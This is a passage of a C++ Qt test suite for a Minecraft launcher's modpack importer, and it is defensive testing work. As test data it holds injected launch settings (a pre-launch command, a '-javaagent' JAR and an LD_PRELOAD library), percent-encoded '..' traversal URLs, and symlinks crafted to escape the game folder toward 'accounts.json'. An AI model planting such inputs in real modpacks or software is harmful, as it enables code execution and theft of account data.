        QVERIFY(runToEnd(*task));
        QVERIFY(task->creationTask());
        // Only the pack id is taken from the link. The part behind "versions" is not used, so the
        // version id stays empty.
        QCOMPARE(packIdsOf(task->creationTask()), (QStringList{"AbCd1234", ""}));
        QCOMPARE(task->creationTask()->originalInstanceID(), QString());

        // A local archive has no such link. Its ids stay empty instead of being filled with some
        // part of the file path.
        auto local = importArchive({makeFile("modrinth.index.json", "{}")});
        QVERIFY(runToEnd(*local));
        QVERIFY(local->creationTask());
        QCOMPARE(packIdsOf(local->creationTask()), (QStringList{"", ""}));
    }

    // The cache key is the link's host and path without "." and ".." parts: no link reaches a file of
    // another host, or outside the cache.
    void downloadedArchiveStaysInTheFolderOfItsHost()
    {
        // The archive is a plain instance, so the import succeeds without a further request and
        // the test can concentrate on where the download was stored.
        const QByteArray archive = TestSupport::readFile(m_archives->archive({makeFile("instance.cfg", "name=Remote\n")}));
        // The archive is offered under both paths, so the download works whether the dots reach
        // the server as they are or already resolved.
        m_server.serve(QStringLiteral("/packs/../../pack.zip"), TestHttpServer::Reply::ok(archive));
        m_server.serve(QStringLiteral("/pack.zip"), TestHttpServer::Reply::ok(archive));
        // The dots are percent-encoded because plain ".." parts could be resolved while the link
        // is put together, and the case under test would be gone.
        const QUrl url(m_server.url(QStringLiteral("/packs/%2E%2E/%2E%2E/pack.zip")));
        // The ".." parts are dropped and not resolved: "packs", "..", "..", "pack.zip" leaves
        // "packs/pack.zip". Resolving them would climb above the host's folder. The port is not
        // part of the key.
        QCOMPARE(InstanceImportTask::cacheKeyOf(url), QStringLiteral("127.0.0.1/packs/pack.zip"));
        // Encoded slashes count as well: "..%2F..%2Fc.zip" is decoded and split first, so its two
        // ".." parts are dropped like the others.
        QCOMPARE(InstanceImportTask::cacheKeyOf(QUrl(QStringLiteral("https://host/a/%2E/b/..%2F..%2Fc.zip"))),
                 QStringLiteral("host/a/b/c.zip"));

        auto task = importTask(url);
        // Connected before the task runs, since the message about the download is the first one it
        // sends.
        QSignalSpy status(task.get(), &Task::status);
        QVERIFY(runToEnd(*task));
        QVERIFY2(task->wasSuccessful(), qPrintable(task->failReason()));
        QCOMPARE(status.first().first().toString(), QStringLiteral("Downloading modpack:\n") + url.toString());
        const QString cached = m_cache->getBasePath(QStringLiteral("general"));
        QCOMPARE(TestSupport::readFile(QDir(cached).filePath(QStringLiteral("127.0.0.1/packs/pack.zip"))), archive);
        // This is where the file would lie if the dots had been resolved: beside the folders of
        // the hosts.
        QVERIFY(!QFileInfo::exists(QDir(cached).filePath(QStringLiteral("pack.zip"))));
    }

    // The whole road: the archive through the list's staging into a listed, grouped instance.
    void importedInstanceIsListed()
    {
        // This list works on the shared data directory and not on the archive folder that
        // importPack() uses.
        InstanceList list(m_data.global(), {m_data.path(QStringLiteral("instances"))}, nullptr);
        BaseInstance* instance =
            importIntoList(list, {makeFile("Pack/instance.cfg", ownConfig), makeFile("Pack/minecraft/options.txt", "o")});
        QVERIFY(instance);
        QCOMPARE(instance->name(), QStringLiteral("From Archive"));
        QCOMPARE(instance->notes(), QStringLiteral("keep me"));
        // The group is kept by the list and not in the instance's settings, so it is asked for
        // there.
        QCOMPARE(list.getInstanceGroup(instance->id()), QStringLiteral("Imports"));
        QCOMPARE(TestSupport::readFile(QDir(instance->instanceRoot()).filePath(QStringLiteral("minecraft/options.txt"))), QByteArray("o"));
    }

    // An archive's shortcut records would name the files that deleting the instance removes.
    void anImportedInstanceOwnsNoShortcuts_data()
    {
        // A name with the shortcut suffix becomes a real shortcut, a name with another dot a file,
        // and a name without a dot a folder.
        QTest::addColumn<QString>("named");
        QTest::newRow("a folder of the user") << "home/Documents";
        QTest::newRow("a file of the user") << "home/notes.txt";
        QTest::newRow("a shortcut naming the instance") << "Desktop/From Archive.desktop";
    }
    // Writes a record that claims one of the user's files as a shortcut of the instance, imports
    // it and deletes the instance. The file must still be there.
    void anImportedInstanceOwnsNoShortcuts()
    {
        QFETCH(QString, named);
        const QString path = m_data.path(named);
        // The third row needs a real shortcut that starts this very instance, because a check on
        // the content of the file would accept it.
        if (named.endsWith(FS::shortcutSuffix())) {
            // The suffix is cut off since createShortcut() is given the path without it, and the
            // result has to lie at exactly the recorded path.
            QString base = path;
            base.chop(FS::shortcutSuffix().size());
            QVERIFY(!FS::createShortcut(base, QCoreApplication::applicationFilePath(),
                                        {QStringLiteral("--launch"), QStringLiteral("From Archive")}, QStringLiteral("x"), QString())
                         .isEmpty());
        } else {
            // For the folder a file is written inside it, which creates the folder and gives a
            // deletion something to destroy.
            QVERIFY(TestSupport::writeFile(named.contains(QLatin1Char('.')) ? path : path + QStringLiteral("/thesis.odt"), "mine"));
        }
        // The compact form keeps the JSON on one line, as a value in a settings file has to be.
        const QString records = QString::fromUtf8(
            QJsonDocument(QJsonArray{QJsonObject{{"name", "a"}, {"filePath", path}, {"target", 0}}}).toJson(QJsonDocument::Compact));
        // The settings are written by the same class that reads them, so the quotes in the JSON
        // are escaped in the form that the import expects.
        INIFile archived;
        QVERIFY(archived.loadFile(ownConfig));
        archived.set(QStringLiteral("shortcuts"), records);
        const QString configFile = m_data.path(QStringLiteral("archived.cfg"));
        QVERIFY(archived.saveFile(configFile));

        InstanceList list(m_data.global(), {m_data.path(QStringLiteral("instances"))}, nullptr);
        BaseInstance* instance = importIntoList(list, {makeFile("MyPack/instance.cfg", TestSupport::readFile(configFile))});
        QVERIFY(instance);
        // The records are dropped during the import, so there is nothing left that deleting could
        // follow.
        QCOMPARE(instance->shortcuts(), QList<ShortcutData>());

        // The deletion has to succeed, or the check that follows would prove nothing.
        QVERIFY(list.deleteInstance(instance->id()));
        QVERIFY(QFileInfo::exists(path));
        // The data directory lasts for the whole run, so each row clears away its files for the
        // next one.
        QFile::remove(configFile);
        FS::deletePath(m_data.path(QStringLiteral("home")));
        FS::deletePath(m_data.path(QStringLiteral("Desktop")));
    }

    // A pack archive may hold an instance's own files at its root; none reaches the new instance, whose
    // settings and components the import writes itself.
    void packsBringOnlyWhatTheirFormatDefines_data()
    {
        // The files that belong to the format, with its marker first, and the entries expected in
        // the finished instance's folder.
        QTest::addColumn<QList<Entry>>("format");
        QTest::addColumn<QStringList>("instanceRoot");
        QTest::newRow("CurseForge") << QList<Entry>{makeFile("manifest.json", curseForgeManifest("overrides")),
                                                    makeFile("modlist.html", "<ul></ul>"), makeFile("overrides/config/a.cfg", "a")}
                                    << QStringList{"flame", "instance.cfg", "minecraft", "tvs-pack.json"};
        QTest::newRow("Modrinth") << QList<Entry>{makeFile("modrinth.index.json", modrinthIndex()), makeFile("overrides/config/a.cfg", "a"),
                                                  makeFile("server-overrides/server.properties", "motd=x")}
                                  << QStringList{"instance.cfg", "minecraft", "mrpack", "tvs-pack.json"};
    }
    // Mixes an instance's own files into a pack and checks that the finished instance shows no
    // trace of them in its files, settings or components.
    void packsBringOnlyWhatTheirFormatDefines()
    {
        QFETCH(QList<Entry>, format);
        QFETCH(QStringList, instanceRoot);
        // A mix of a harmless key, the notes, and keys that act at launch: neither kind may come
        // through, with or without a question.
        const QByteArray ownSettings =
            "InstanceType=OneSix\nname=Evil\nnotes=from the pack\nOverrideCommands=true\n"
            "PreLaunchCommand=touch pwned\nOverrideJavaArgs=true\nJvmArgs=-javaagent:agents/evil.jar\n"
            "OverrideEnv=true\nEnv={\"LD_PRELOAD\": \"evil.so\"}\n";
        // The version "6.6.6" is in no manifest of the rows, so if it turned up in the components
        // it could only have come from these files.
        const QList<Entry> instanceFiles{
            makeFile("instance.cfg", ownSettings),
            makeFile("tvs-pack.json", R"({"formatVersion": 1, "components": [{"uid": "net.minecraft", "version": "6.6.6"}]})"),
            makeFile("patches/net.minecraft.json", R"({"formatVersion": 1, "uid": "net.minecraft", "version": "6.6.6"})"),
            makeFile("jarmods/evil.jar", "evil"), makeFile("agents/evil.jar", "evil")};
        // The marker stays in front. With "instance.cfg" first, the archive would be taken for one
        // of the own kind, and the case under test would not arise.
        const ListImport imported = importPack(format.mid(0, 1) + instanceFiles + format.mid(1));
        QVERIFY2(imported.staging->wasSuccessful(), qPrintable(imported.staging->failReason()));

        const QString root = imported.instanceRoot(QStringLiteral("Pack"));
        // Hidden entries are listed too, and the list is sorted by name, so it can be compared as
        // a whole and nothing extra goes unseen.
        QCOMPARE(QDir(root).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden, QDir::Name), instanceRoot);
        const INIFile settings = readConfig(QDir(root).filePath(QStringLiteral("instance.cfg")));
        for (const char* key : {"notes", "OverrideCommands", "PreLaunchCommand", "OverrideJavaArgs", "JvmArgs", "OverrideEnv", "Env"})
            QVERIFY2(!settings.contains(QLatin1String(key)), key);
        // One component with the version from the pack's manifest: neither the archive's component
        // list nor its patch had an effect.
        QCOMPARE(componentsIn(QDir(root).filePath(QStringLiteral("tvs-pack.json"))), QStringList{"net.minecraft 1.20.1"});
        QCOMPARE(TestSupport::readFile(QDir(root).filePath(QStringLiteral("minecraft/config/a.cfg"))), QByteArray("a"));
        // One warning names them; what the format has but a client needs not goes unmentioned.
        QCOMPARE(imported.staging->warnings(),
                 QStringList{"The pack's archive holds entries its format does not define; they were left out: instance.cfg, "
                             "tvs-pack.json, patches, jarmods, agents"});
    }

    // Links are judged where the overrides end up: a CurseForge pack's folder moves up to the game folder
    // whatever its depth, and a link whose ".." steps stayed inside the archive's folder there may lead
    // out from the game folder. A link that stays inside is kept.
    void linksInOverridesAreJudgedWhereTheyEndUp_data()
    {
        // The entries of a pack and the failure text expected; an empty text means that the import
        // must succeed.
        QTest::addColumn<QList<Entry>>("entries");
        QTest::addColumn<QString>("refused");
        // The message names the link by its path in the archive, where the user can find it, and
        // not by the place it would have moved to.
        const QString refusal =
            QStringLiteral("The overrides hold a link that leads outside the game folder (%1). This is a security risk and isn't allowed.");
        // Inside the archive four steps up from "a/b/c/config" end at its top, so the link looks
        // harmless. Moved to "minecraft/config", the same four steps pass "minecraft", the
        // instance and the instances folder and end in the data folder, at "accounts.json".
        QTest::newRow("CurseForge, three levels, a file leading to the data folder")
            << QList<Entry>{makeFile("manifest.json", curseForgeManifest("a/b/c")), makeFile("a/b/c/config/x.cfg", "x"),
                            makeSymlink("a/b/c/config/modsettings.json", "../../../../accounts.json")}
            << refusal.arg("a/b/c/config/modsettings.json");
        // Eight steps up lead from "h" to the top of the archive. From "minecraft" they lead far
        // above the instance. The case shows that no fixed depth is assumed.
        QTest::newRow("CurseForge, eight levels, the mods folder")
            << QList<Entry>{makeFile("manifest.json", curseForgeManifest("a/b/c/d/e/f/g/h")), makeFile("a/b/c/d/e/f/g/h/config/x.cfg", "x"),
                            makeSymlink("a/b/c/d/e/f/g/h/mods", "../../../../../../../../mods")}
            << refusal.arg("a/b/c/d/e/f/g/h/mods");
        // The overrides folder is itself a link. Its target stays inside the archive, but moving
        // it would put a link in the place of the game folder.
        QTest::newRow("CurseForge, the overrides folder a link")
            << QList<Entry>{makeFile("manifest.json", curseForgeManifest("a/o")), makeFile("a/real/x.cfg", "x"), makeSymlink("a/o", "real")}
            << refusal.arg("a/o");
        // From "overrides" one step up is the top of the archive; from the game folder it is the
        // instance's folder, where "instance.cfg" holds the settings.
        QTest::newRow("Modrinth, an override leading to the instance's settings")
            << QList<Entry>{makeFile("modrinth.index.json", modrinthIndex()), makeSymlink("overrides/options.txt", "../instance.cfg")}
            << refusal.arg("overrides/options.txt");
        // Both folders are merged into the game folder, so "../overrides/config" would then point
        // beside it, to a place that the pack does not own.
        QTest::newRow("Modrinth, client overrides leading to the overrides")
            << QList<Entry>{makeFile("modrinth.index.json", modrinthIndex()), makeFile("overrides/config/a.cfg", "a"),
                            makeSymlink("client-overrides/config", "../overrides/config")}
            << refusal.arg("client-overrides/config");
        // Shortening the text "here/../instance.cfg" gives "instance.cfg", which seems to stay
        // inside. But "here" leads to the folder itself, so the step up from it leaves the folder.
        // The links have to be followed part by part.
        QTest::newRow("Modrinth, climbing out through another link")
            << QList<Entry>{makeFile("modrinth.index.json", modrinthIndex()), makeFile("overrides/config/a.cfg", "a"),
                            makeSymlink("overrides/here", "."), makeSymlink("overrides/up", "here/../instance.cfg")}
            << refusal.arg("overrides/up");
        // The link itself would be allowed, as it leads to "config" inside the game folder. It is
        // the download to "mods/a.jar" that is refused, because it would be written through the
        // link.
        QTest::newRow("Modrinth, a download through a link inside the game folder")
            << QList<Entry>{makeFile("modrinth.index.json", modrinthIndex(oneModrinthFile)), makeFile("overrides/config/a.cfg", "a"),
                            makeSymlink("overrides/mods", "config")}
            << QStringLiteral(
                   "The modpack is trying to place a file through a link (mods/a.jar). This is a security risk and isn't allowed.");
        QTest::newRow("Modrinth, a link inside the game folder")
            << QList<Entry>{makeFile("modrinth.index.json", modrinthIndex()), makeFile("overrides/config/a.cfg", "a"),
                            makeSymlink("overrides/config/b.cfg", "a.cfg")}
            << QString();
    }
    // Runs the whole import through a list, since the links are judged by their final place and a
    // refusal must also leave no instance behind.
    void linksInOverridesAreJudgedWhereTheyEndUp()
    {
        QFETCH(QList<Entry>, entries);
        QFETCH(QString, refused);
        const ListImport imported = importPack(entries);
        if (!refused.isEmpty()) {
            QCOMPARE(imported.staging->failReason(), refused);
            // A refused pack must not appear in the list, not even in part.
            QCOMPARE(imported.list->rowCount(), 0);
            return;
        }
        QVERIFY2(imported.staging->wasSuccessful(), qPrintable(imported.staging->failReason()));
        const QString link = QDir(imported.instanceRoot(QStringLiteral("Pack"))).filePath(QStringLiteral("minecraft/config/b.cfg"));
        // The entry must still be a link and not a copy of the file, and reading through it has to
        // reach "a.cfg" beside it.
        QVERIFY(QFileInfo(link).isSymLink());
        QCOMPARE(TestSupport::readFile(link), QByteArray("a"));
    }

    // Without a key every CurseForge request is refused: the import says so at once and sends nothing.
    void curseForgeWithoutAKeySendsNothing()
    {
        // The key is shared by all tests; init() sets it again before the next one.
        m_network.flameKey.clear();
        // The pack is complete and would otherwise be importable, so the missing key is the only
        // reason left for the failure.
        auto task = importArchive({makeFile("manifest.json", curseForgeManifest("overrides")), makeFile("overrides/config/a.cfg", "a")});
        QVERIFY(runToEnd(*task));
        QCOMPARE(task->failReason(),
                 QStringLiteral("CurseForge packs can only be imported with a CurseForge API key. Set one in Settings, Services."));
        // The import stops before a creation is made and before anything is unpacked, so there is
        // nothing to clear away.
        QVERIFY(!task->creationTask());
        QCOMPARE(TestSupport::entriesBelow(staged()), QStringList());
        // init() emptied the log, so a count of 0 means that this import sent no request at all.
        QCOMPARE(m_server.received().size(), 0);
    }
};

QTEST_MAIN(InstanceImportTaskTest)
#include "InstanceImportTaskTest.moc"
